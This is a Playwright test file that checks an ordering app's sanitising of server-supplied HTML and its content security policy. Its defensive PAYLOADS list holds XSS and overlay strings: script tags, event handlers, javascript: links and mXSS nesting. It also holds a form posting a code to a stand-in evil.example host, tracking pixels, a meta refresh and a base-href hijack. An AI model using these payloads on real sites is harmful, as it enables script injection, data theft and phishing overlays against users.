import { expect, test, type Locator, type Page } from '@playwright/test';
import { deploymentSettings } from '../src/core/settings/deployment-settings';
import { appSettingsFixture } from '../tools/local-order-server/fixtures/home';
import { RAFFLES, scenario, seedHome } from './support/home-helpers';
import { settled, watchRequests } from './support/settled';

/**
 * Markup an attacker would put into server text. Each piece tries to run script (setting
 * `__xss` or raising a dialog), to post or fetch off-site, to restyle the app or to lay itself
 * over the app's own controls.
 */
const PAYLOADS = [
  '<script>window.__xss = "script"</script>',
  '<img src="x" onerror="window.__xss = \'onerror\'">',
  '<svg onload="window.__xss = \'svg\'"><circle r="2"></circle></svg>',
  '<a data-probe="js-link" href="javascript:window.__xss = \'link\'">js link</a>',
  '<a href="JaVaScRiPt:alert(1)">mixed case</a>',
  '<iframe srcdoc="<script>parent.__xss = \'frame\'</script>"></iframe>',
  '<object data="javascript:window.__xss = \'object\'"></object><embed src="x.swf">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = \'mxss\'"></style></mglyph></table></mtext></math>',
  '<form action="https://evil.example/steal"><input name="code" value="1234"><button data-probe="form-button">Send</button></form>',
  '<style>ion-app { display: none !important }</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<a href="https://evil.example/cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">cover</a>',
  '<div style="position:sticky;top:0;z-index:9999">sticky</div>',
  '<img src="https://track.evil.example/pixel.gif">',
  '<p style="background-image:url(https://track.evil.example/bg.gif)">tracked</p>',
  '<details open ontoggle="window.__xss = \'toggle\'">d</details>',
  '<div style="height:300vh;min-height:5000px;padding:2000px 0;background:#d0021b">wall</div>',
  '<p style="font-size:120em;line-height:90">giant</p>',
  '<a href="https://kimo.example@evil.example/">credentials</a>',
  '<p style="color:#d0021b">Still readable</p>',
].join('');

interface Screen {
  name: string;
  open(page: Page): Promise<Locator>;
}

const SCREENS: Screen[] = [
  {
    name: 'the closed-station notice on the home tab',
    async open(page) {
      await scenario(page, {
        stations: { [RAFFLES]: { open: false } },
        appSettings: {
          app_settings: {
            ...appSettingsFixture().app_settings,
            app_store_closed_description: PAYLOADS,
          },
        },
      });
      await page.goto('/tabs/tab1');
      return page.getByTestId('state-notice');
    },
  },
  ...(['tnc', 'privacy-policy'] as const).map((which) => ({
    name: which === 'tnc' ? 'the terms page' : 'the privacy-policy page',
    async open(page: Page): Promise<Locator> {
      await scenario(page, {
        failures: {
          'appsetting/getprivacyandterms': {
            body: {
              statusCode: 200,
              status: true,
              aaData: { app_terms_conditions: PAYLOADS, app_privacy_policy: PAYLOADS },
            },
          },
        },
      });
      await page.goto(`/term-and-condition?isForPage=${which}&isFromPage=meTab`);
      return page.getByTestId('terms-text');
    },
  })),
];

test.beforeEach(async ({ page }) => {
  await page.request.post('/__reset');
});

test.describe('hostile server HTML', () => {
  for (const screen of SCREENS) {
    test(`${screen.name} shows only the text: nothing runs, posts, restyles or covers the app`, async ({
      page,
      context,
    }) => {
      const offSite: string[] = [];
      const dialogs: string[] = [];
      const errors: string[] = [];
      page.on('request', (request) => {
        if (!new URL(request.url()).hostname.startsWith('localhost')) offSite.push(request.url());
      });
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      page.on('pageerror', (error) => errors.push(error.message));
      await context.route(/evil\.example/, (route) => route.abort());
      watchRequests(page);
      await seedHome(page, context);

      const block = await screen.open(page);
      await expect(block).toContainText('Still readable');
      await expect(block.locator('p[style*="color"]')).toHaveCount(1);
      await expect(
        block.locator(
          'script, style, link, meta, base, iframe, object, embed, form, input, button',
        ),
      ).toHaveCount(0);
      await expect(block.locator('svg, math, [onerror], [onload], [ontoggle]')).toHaveCount(0);

      // Nothing in the text is lifted out of it.
      const lifted = await block.evaluate((root) =>
        [...root.querySelectorAll('*')]
          .map((el) => getComputedStyle(el).position)
          .filter(
            (position) => position === 'fixed' || position === 'sticky' || position === 'absolute',
          ),
      );
      expect(lifted).toEqual([]);
      await expect(page.locator('ion-app')).toBeVisible();

      // No block of it is drawn taller than the screen, so none walls off the app below it.
      const screenHeight = page.viewportSize()!.height;
      for (const probe of ['wall', 'giant']) {
        const box = (await block.getByText(probe, { exact: true }).boundingBox())!;
        expect(box.height, probe).toBeLessThan(screenHeight);
      }
      await expect(block.getByText('credentials', { exact: true })).not.toHaveAttribute(
        'href',
        /.*/,
      );

      // The links that were scripts lead nowhere; the cover link is inline text opening outside.
      for (const link of await block.locator('a[href]').all()) {
        expect(await link.getAttribute('href')).toMatch(/^(https:\/\/|\/)/);
      }
      await block.getByText('js link').click();
      await settled(page);

      expect(await page.evaluate(() => (window as { __xss?: string }).__xss)).toBeUndefined();
      expect(dialogs).toEqual([]);
      expect(errors).toEqual([]);
      expect(offSite.filter((url) => /evil\.example/.test(url))).toEqual([]);
      expect(new URL(page.url()).hostname).toBe('localhost');
    });
  }
});

test.describe('content security policy', () => {
  test('the app starts under its policy without a single violation, and inline script is refused', async ({
    page,
    context,
  }) => {
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as { __violations?: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.violatedDirective} ${event.blockedURI}`),
      );
    });
    await seedHome(page, context);
    await page.goto('/tabs/tab1');
    await expect(page.getByTestId('menu-item').first()).toBeVisible();

    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("form-action 'self'");
    expect(policy).toMatch(/script-src 'self'[^;]*;/);
    expect(policy).not.toMatch(/script-src[^;]*'unsafe-inline'/);
    // The app's styles arrived (nothing waits for an inline handler to switch them on).
    expect(
      await page.evaluate(() =>
        [...document.styleSheets].every((sheet) => sheet.media.mediaText !== 'print'),
      ),
    ).toBe(true);
    expect(await page.evaluate(() => (window as { __violations?: string[] }).__violations)).toEqual(
      [],
    );

    // A script smuggled into the page by any other way still does not run.
    await page.evaluate(() => {
      const probe = document.createElement('script');
      probe.textContent = 'window.__inline = 1';
      document.body.appendChild(probe);
    });
    expect(await page.evaluate(() => (window as { __inline?: number }).__inline)).toBeUndefined();
  });

  test('every vendor script the settings name may load under the policy', async ({ page }) => {
    await page.goto('/login');
    const policy =
      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ??
      '';
    const scriptSources = (/script-src ([^;]*)/.exec(policy)?.[1] ?? '').split(/\s+/);
    for (const address of [
      deploymentSettings.pushWebSdkUrl,
      deploymentSettings.analyticsScriptUrl,
      deploymentSettings.messagingWidgetUrl,
      deploymentSettings.recaptchaScriptUrl,
    ]) {
      expect(scriptSources, address).toContain(new URL(address).origin);
    }
  });
});
